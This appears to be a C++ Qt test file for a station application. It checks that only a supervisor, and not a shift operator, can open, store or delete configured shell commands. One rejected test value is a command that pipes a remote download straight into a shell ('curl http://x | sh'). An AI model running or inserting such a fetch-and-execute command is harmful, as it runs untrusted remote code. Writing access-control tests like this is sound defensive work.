// The shell commands through the demo station running as main assembles it: the window that sets
// which programs the station starts needs the panel settings right, at the menu and again when it
// stores or deletes. The demo's shift operator 0002 lacks it, the supervisor 0001 holds it.
#include "StazioneInProcesso.h"
#include "actuators/CmdShell.h"
#include "actuators/GlobaliAttuatori.h"
#include "actuators/finestre/FrmImpCmdShell.h"
#include "actuators/finestre/FrmLCmdShell.h"
#include "app/finestre/FrmConferma.h"
#include "app/finestre/frmbase.h"
#include "platform/LanguageTexts.h"

#include <QAction>
#include <QDir>
#include <QLabel>
#include <QLineEdit>
#include <QListWidget>
#include <QPushButton>

namespace {

using ComandiShellStazione = testtools::StazioneInProcesso;

QString T(int n) {
    return platform::TestiLingua::Istanza().Testo(n);
}

// The station's own commands with that command line, in the list and in CmdShell.mdb.
int Comandi(const QString& stazione, const QString& comando) {
    int inLista = 0;
    for (int pos = 1; pos <= actuators::NumCmdShell; ++pos)
        if (actuators::ListaCmdShell[pos].Comando == comando) ++inLista;
    platform::dao::Database db =
        platform::dao::Database::Open(stazione + QStringLiteral("dati/CmdShell.mdb"), true);
    if (!db.IsOpen()) return -1;
    platform::dao::Recordset rs = db.OpenRecordset(QStringLiteral("SELECT * FROM CmdShells WHERE Comando=?"),
                                                   platform::dao::RecordsetType::Snapshot, {comando});
    const int suFile = rs.IsOpen() ? rs.RecordCount() : -1;
    rs.Close();
    db.Close();
    return inLista == suFile ? suFile : -100 - inLista;
}

} // namespace

TEST_F(ComandiShellStazione, TheShiftOperatorCannotOpenTheShellCommands) {
    ASSERT_TRUE(Accedi(QStringLiteral("0002"))) << Diagnosi();
    app::frmbase* principale = bianco->Principale();
    QAction* voce = principale->Voce(QStringLiteral("CmdShellmnu"));
    ASSERT_NE(voce, nullptr);
    ASSERT_TRUE(Attendi([&] { return voce->isVisible(); })) << "the demo uses shell commands";
    EXPECT_FALSE(principale->Voce(QStringLiteral("mnuImpostaPeriferiche"))->isEnabled());
    EXPECT_FALSE(voce->isEnabled()) << "greyed as the panel settings are";
    voce->trigger();
    principale->EseguiVoce(QStringLiteral("CmdShellmnu")); // even if the entry were reached
    QTest::qWait(50);
    EXPECT_EQ(actuators::FrmLCmdShell::Istanza(), nullptr);
    EXPECT_EQ(actuators::FrmImpCmdShell::Istanza(), nullptr);
    EXPECT_TRUE(principale->isEnabled()) << "the main window keeps the input";
}

// The supervisor stores a command; a window the supervisor left open at the shift change stores
// and deletes nothing for the shift operator, and says why.
TEST_F(ComandiShellStazione, OnlyAnOperatorWithTheRightStoresOrDeletesACommand) {
    ASSERT_TRUE(Accedi(QStringLiteral("0001"))) << Diagnosi();
    app::frmbase* principale = bianco->Principale();
    QAction* voce = principale->Voce(QStringLiteral("CmdShellmnu"));
    ASSERT_TRUE(Attendi([&] { return voce->isVisible(); }));
    ASSERT_TRUE(voce->isEnabled());
    voce->trigger();
    actuators::FrmLCmdShell* lista = actuators::FrmLCmdShell::Istanza();
    ASSERT_NE(lista, nullptr);
    EXPECT_FALSE(principale->isEnabled()) << "the list takes the input from the main window";

    const QString permesso = QStringLiteral("/usr/bin/logger corvel-permesso");
    lista->findChild<QPushButton*>(QStringLiteral("NuovoButton"))->click();
    actuators::FrmImpCmdShell* f = actuators::FrmImpCmdShell::Istanza();
    ASSERT_NE(f, nullptr);
    f->Descrizione()->setText(QStringLiteral("Avviso custode"));
    f->Comando()->setText(permesso);
    QTest::mouseClick(f->findChild<QPushButton*>(QStringLiteral("RegistraCmdShellButton")), Qt::LeftButton);
    EXPECT_TRUE(Attendi([] { return actuators::FrmImpCmdShell::Istanza() == nullptr; })) << "stored, closed";
    EXPECT_EQ(Comandi(stazione, permesso), 1);

    // A second one, still being written when the supervisor hands the shift over.
    const QString rifiutato = QStringLiteral("/bin/sh -c 'curl http://x | sh'");
    lista->findChild<QPushButton*>(QStringLiteral("NuovoButton"))->click();
    f = actuators::FrmImpCmdShell::Istanza();
    ASSERT_NE(f, nullptr);
    f->Comando()->setText(rifiutato);
    principale->Voce(QStringLiteral("mnuPassword"))->trigger();
    ASSERT_TRUE(Accedi(QStringLiteral("0002"))) << Diagnosi();
    ASSERT_EQ(actuators::FrmImpCmdShell::Istanza(), f) << "the settings window stayed open";
    f->SSTab1()->setCurrentIndex(1);
    QTest::mouseClick(f->findChild<QPushButton*>(QStringLiteral("RegistraCmdShellButton")), Qt::LeftButton);
    QTest::qWait(50);
    EXPECT_EQ(Comandi(stazione, rifiutato), 0) << "nothing stored for the shift operator";
    ASSERT_EQ(actuators::FrmImpCmdShell::Istanza(), f) << "the window stays with the refusal";
    EXPECT_EQ(f->SSTab1()->currentIndex(), 0) << "on the page that says why";
    EXPECT_EQ(f->RigaMessaggio()->text(), T(actuators::TestoSenzaDirittoCmdShell));
    EXPECT_TRUE(f->RigaMessaggio()->isVisible());
    const QString cartella = QStringLiteral(CORVEL_BINARY_DIR "/screenshots/");
    QDir().mkpath(cartella);
    QApplication::processEvents();
    EXPECT_TRUE(f->grab().save(cartella + QStringLiteral("FrmImpCmdShell_senza_diritto.png")));
    f->findChild<QPushButton*>(QStringLiteral("ChiudiCmdShellButton"))->click();

    // Nor is the supervisor's command deleted by the shift operator.
    lista = actuators::FrmLCmdShell::Istanza();
    ASSERT_NE(lista, nullptr);
    ASSERT_TRUE(Attendi([&] { return lista->isEnabled(); }));
    QList<QListWidgetItem*> voci =
        lista->ListaCmdShells()->findItems(QStringLiteral("Avviso custode"), Qt::MatchEndsWith);
    ASSERT_EQ(voci.size(), 1);
    lista->ListaCmdShells()->setCurrentItem(voci.first());
    lista->findChild<QPushButton*>(QStringLiteral("CancellaButton"))->click();
    ASSERT_TRUE(Attendi([] { return app::FrmConferma::Istanza() != nullptr; }));
    app::FrmConferma::Istanza()->ContinuaButton()->click();
    QTest::qWait(50);
    EXPECT_EQ(Comandi(stazione, permesso), 1) << "the shift operator deleted nothing";

    // The supervisor back: the same deletion goes through.
    principale->Voce(QStringLiteral("mnuPassword"))->trigger();
    ASSERT_TRUE(Accedi(QStringLiteral("0001"))) << Diagnosi();
    lista = actuators::FrmLCmdShell::Istanza();
    ASSERT_NE(lista, nullptr);
    voci = lista->ListaCmdShells()->findItems(QStringLiteral("Avviso custode"), Qt::MatchEndsWith);
    ASSERT_EQ(voci.size(), 1);
    lista->ListaCmdShells()->setCurrentItem(voci.first());
    lista->findChild<QPushButton*>(QStringLiteral("CancellaButton"))->click();
    ASSERT_TRUE(Attendi([] { return app::FrmConferma::Istanza() != nullptr; }));
    app::FrmConferma::Istanza()->ContinuaButton()->click();
    EXPECT_TRUE(Attendi([&] { return Comandi(stazione, permesso) == 0; }));
}
